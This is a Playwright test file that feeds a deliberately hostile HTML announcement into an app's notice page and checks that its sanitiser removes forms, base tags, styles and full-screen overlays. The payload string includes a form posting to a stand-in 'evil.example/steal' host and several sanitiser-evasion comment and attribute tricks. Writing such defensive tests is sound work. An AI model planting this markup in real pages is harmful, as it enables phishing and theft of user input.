import { expect, signIn, test } from './helpers'

// One announcement body with everything a hostile or careless back office could send.
const HOSTILE =
  '<base href="https://evil.example/"><style>body{display:none}</style>' +
  '<h3>通知</h3>' +
  '<form action="https://evil.example/steal" method="post"><input name="q" value="1"><button>立即领取</button></form>' +
  '<div class="van-overlay">盖住全屏</div>' +
  '<div style="position: fixed; inset: 0; z-index: 9999; background: rgb(255, 0, 0)">红色</div>' +
  '<!--><p style="color:red">a</p>-->' +
  '<!-- x --!><p style="color:red">b</p>' +
  '<textarea><!--</textarea><p style="color:red">c</p>-->' +
  '<p ="> <b style=\'color:red\'>">d</p>' +
  '</p title=" <a x="> <b style="color:red">e</b>' +
  '<?x <a title="> <p style="color:red">f</p>"' +
  '<p style="color: rgb(0, 128, 0)">绿色</p>' +
  '<p><img src="https://pictures.example/remote.png" alt="远程图片"></p>'

// a 2 x 2 png
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAYAAABytg0kAAAAEklEQVR4nGNgYGD4z8DAwMAAAA0AAQ2VWvYAAAAASUVORK5CYII=', 'base64')

test('an announcement can neither leave the app, cover it, nor trip its content policy', async ({ page }, testInfo) => {
  await page.route('**/notice/getNoticeById*', (route) =>
    route.fulfill({ json: { code: 1, msg: '', success: true, data: { noticeId: 9, title: '安全检查', createTime: '2026-01-01 10:00', noticeContext: HOSTILE } } }),
  )
  await page.route('https://pictures.example/**', (route) => route.fulfill({ body: PNG, contentType: 'image/png' }))
  await signIn(page)
  await page.goto('/#/pagesOne/DynamicMessages/AnnouncementDetailed?noticeId=9')
  const body = page.locator('[data-test="notice-body"]')
  await expect(body).toContainText('立即领取')
  expect(await body.locator('form, input, button, textarea, style, base').count()).toBe(0)

  // the words of the form stay, but a tap on them goes nowhere
  await body.getByText('立即领取').click()
  await expect(page).toHaveURL(/AnnouncementDetailed\?noticeId=9$/)

  // nothing covers the page: no overlay class, no fixed element
  await expect(body.getByText('盖住全屏')).not.toHaveClass(/van-overlay/)
  await expect(body.getByText('红色')).toHaveCSS('position', 'static')
  await expect(body.getByText('红色')).toHaveCSS('background-color', 'rgb(255, 0, 0)')
  await expect(body.getByText('绿色')).toHaveCSS('color', 'rgb(0, 128, 0)')
  // the title can still be tapped: nothing lies over it
  await page.locator('[data-test="notice-title"]').click({ trial: true, timeout: 3000 })

  // the https picture shows
  await expect.poll(() => body.getByAltText('远程图片').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
  await page.screenshot({ path: testInfo.outputPath('hostile-notice.png') })
})
